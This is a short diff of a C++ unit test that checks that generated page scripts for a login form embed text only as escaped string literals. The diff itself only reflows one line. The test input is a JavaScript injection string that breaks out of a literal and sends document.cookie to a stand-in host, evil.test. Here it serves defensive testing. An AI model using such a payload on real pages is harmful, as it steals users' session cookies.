@@ -20,7 +20,8 @@ TEST(ScriptStringLiteral, EscapesEverythingThatCouldEndOrBendTheLiteral) {
 
 TEST(PageScripts, PassTextsOnlyAsLiterals) {
   const std::string hostile = "\"); location = 'http://evil.test/?' + document.cookie; (\"";
-  const std::string script = ElementScript("https://pazar.example/login.php", "password", ElementAction::SetValue, hostile);
+  const std::string script =
+      ElementScript("https://pazar.example/login.php", "password", ElementAction::SetValue, hostile);
   EXPECT_NE(script.find(ScriptStringLiteral(hostile)), std::string::npos);
   EXPECT_EQ(script.find(hostile), std::string::npos);
   EXPECT_NE(script.find(ScriptStringLiteral("https://pazar.example/login.php")), std::string::npos);
